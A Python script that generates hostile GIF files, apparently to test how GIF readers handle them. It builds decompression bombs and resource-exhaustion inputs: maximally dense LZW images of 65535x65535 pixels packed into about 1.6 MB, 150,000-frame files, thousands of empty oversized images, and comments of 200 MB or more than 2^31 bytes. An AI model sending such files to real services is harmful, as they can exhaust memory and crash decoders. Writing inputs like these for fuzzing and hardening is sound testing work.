#!/usr/bin/env python3
"""Writes GIF files whose cost a careless reader lets blow up.

    make_hostile_gifs.py canvas OUT [WIDTH HEIGHT]          screen of WIDTHxHEIGHT (16384 x 16384), one 1x1
                                                            frame with disposal 3: 43 bytes
    make_hostile_gifs.py image OUT [WIDTH HEIGHT [COUNT]]   COUNT (1) images of WIDTHxHEIGHT (65535 x 65535)
                                                            whose data decodes to every pixel, all 0
    make_hostile_gifs.py empty OUT [WIDTH HEIGHT [COUNT]]   COUNT (1000) images of WIDTHxHEIGHT (65535 x 65535)
                                                            declared with no data: 12 bytes each
    make_hostile_gifs.py frames OUT [WIDTH HEIGHT [COUNT]]  a WIDTHxHEIGHT (8192 x 8192) canvas and COUNT
                                                            (150000) frames of 1x1
    make_hostile_gifs.py comment OUT [BYTES [BLOCK]]        one comment of BYTES (200 MB) in sub-blocks of
                                                            BLOCK (255) bytes, then a 1x1 image; the bytes
                                                            are 0x01, which a text shows as 4 characters

For the reader's own costs: `comment OUT 100000000 1` is a 200 MB file of
1-byte sub-blocks, and `comment OUT 2147483903 255` a comment longer than a
record can carry (2^31 + 255 bytes), with an image behind it.

The image data of `image` is the densest LZW can be: after the clear code,
codes 6, 7, 8... each stand for a run one longer than the last, up to code
4095, which then repeats, 4091 pixels in 12 bits, so a 65535 x 65535 image
takes 1.6 MB.
"""
import struct
import sys

PALETTE = bytes([0, 0, 0, 255, 255, 255])  # 2 entries


def screen(width, height):
    return b'GIF89a' + struct.pack('<HHBBB', width, height, 0x80, 0, 0) + PALETTE


def descriptor(width, height, left=0, top=0):
    return b'\x2c' + struct.pack('<HHHHB', left, top, width, height, 0)


def sub_blocks(data, size=255):
    out = bytearray()
    for at in range(0, len(data), size):
        piece = data[at:at + size]
        out.append(len(piece))
        out += piece
    return bytes(out) + b'\x00'


ONE_PIXEL = b'\x02\x02\x44\x01\x00'  # code size 2: clear, 0, end


def zero_run_codes(pixels):
    """LZW code stream (code size 2) for `pixels` zeros: codes and widths."""
    clear, end = 4, 5
    codes = [(clear, 3)]
    width, next_code, first = 3, 6, True
    left = pixels
    while left > 0:
        if first:
            code, run = 0, 1
        elif next_code < 4096 and next_code - 4 <= left:
            code, run = next_code, next_code - 4
        elif next_code >= 4096 and left >= 4091:
            code, run = 4095, 4091
        else:
            # the rest: an existing run of exactly that length, or single zeros
            code, run = (left + 4, left) if left >= 2 else (0, 1)
        codes.append((code, width))
        left -= run
        if not first and next_code < 4096:
            next_code += 1
            if next_code == 1 << width and width < 12:
                width += 1
        first = False
    codes.append((end, width))
    return codes


def pack(codes):
    out = bytearray()
    bits = nbits = 0
    for code, width in codes:
        bits |= code << nbits
        nbits += width
        while nbits >= 8:
            out.append(bits & 0xFF)
            bits >>= 8
            nbits -= 8
    if nbits:
        out.append(bits & 0xFF)
    return bytes(out)


def zero_image(width, height):
    return descriptor(width, height) + b'\x02' + sub_blocks(pack(zero_run_codes(width * height)))


def main(argv):
    kind, out, numbers = argv[1], argv[2], [int(a) for a in argv[3:]]
    if kind == 'canvas':
        w, h = (numbers + [16384, 16384])[:2]
        body = b'\x21\xf9\x04\x0c\x00\x00\x00\x00' + descriptor(1, 1) + ONE_PIXEL  # disposal 3
    elif kind == 'image':
        w, h, count = (numbers + [65535, 65535, 1][len(numbers):])[:3]
        body = zero_image(w, h) * count
        w, h = max(w, 1), max(h, 1)
    elif kind == 'empty':
        iw, ih, count = (numbers + [65535, 65535, 1000][len(numbers):])[:3]
        w, h = 1, 1
        body = (descriptor(iw, ih) + b'\x02\x00') * count
    elif kind == 'frames':
        w, h, count = (numbers + [8192, 8192, 150000][len(numbers):])[:3]
        body = (descriptor(1, 1) + ONE_PIXEL) * count
    elif kind == 'comment':
        size, block = (numbers + [200 * 1000 * 1000, 255][len(numbers):])[:2]
        w, h = 1, 1
        chunk = (bytes([block]) + b'\x01' * block) * 4096
        full, rest = divmod(size, block)
        with open(out, 'wb') as f:
            f.write(screen(w, h) + b'\x21\xfe')
            for _ in range(full // 4096):
                f.write(chunk)
            f.write((bytes([block]) + b'\x01' * block) * (full % 4096))
            if rest:
                f.write(bytes([rest]) + b'\x01' * rest)
            f.write(b'\x00' + descriptor(1, 1) + ONE_PIXEL + b';')
        return 0
    else:
        sys.exit(__doc__)
    with open(out, 'wb') as f:
        f.write(screen(w, h) + body + b';')
    return 0


if __name__ == '__main__':
    sys.exit(main(sys.argv))
